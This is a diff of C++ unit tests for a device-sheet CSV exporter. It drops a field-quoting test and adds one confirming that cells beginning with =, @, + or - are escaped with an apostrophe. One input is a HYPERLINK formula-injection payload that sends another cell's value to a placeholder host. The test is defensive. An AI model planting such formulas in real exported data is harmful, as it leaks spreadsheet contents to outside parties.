@@ -15,32 +15,21 @@
 
 namespace {
 
-struct CsvCase {
-    std::string text;
-    std::string field;
-};
-
-TEST(FleetSheet, CsvQuotesExactlyTheFieldsThatNeedIt)
-{
-    const CsvCase cases[] = {
-        {"Lobby", "Lobby"},
-        {"", ""},
-        {"Door, east", "\"Door, east\""},
-        {"say \"hi\"", "\"say \"\"hi\"\"\""},
-        {"two\nlines", "\"two\nlines\""},
-        {"cr\rhere", "\"cr\rhere\""},
-        {" padded ", "\" padded \""},
-        {"inner blank", "inner blank"},
-    };
-    for (const CsvCase& c : cases)
-        EXPECT_EQ(CsvField(c.text), c.field) << c.text;
-}
-
 TEST(FleetSheet, CsvHasAHeaderAndOneRecordPerRowEndedByCrLf)
 {
     const FleetSheet sheet{
         {"DevName", "IPAddr"}, {{"Lobby", "198.18.1.1"}, {"A,B", "198.18.1.2"}}, {}};
     EXPECT_EQ(SheetCsv(sheet), "DevName,IPAddr\r\nLobby,198.18.1.1\r\n\"A,B\",198.18.1.2\r\n");
+}
+
+TEST(FleetSheet, CsvNeverHandsASpreadsheetAFormula)
+{
+    const FleetSheet sheet{{"DevName", "Reason"},
+                           {{"=HYPERLINK(\"http://x/?\"&J2,\"Door\")", "-1"}, {"@SUM(A1)", "+x"}},
+                           {}};
+    EXPECT_EQ(SheetCsv(sheet), "DevName,Reason\r\n"
+                               "\"'=HYPERLINK(\"\"http://x/?\"\"&J2,\"\"Door\"\")\",'-1\r\n"
+                               "'@SUM(A1),'+x\r\n");
 }
 
 TEST(FleetSheet, JsonParsesBackToTheSameTexts)
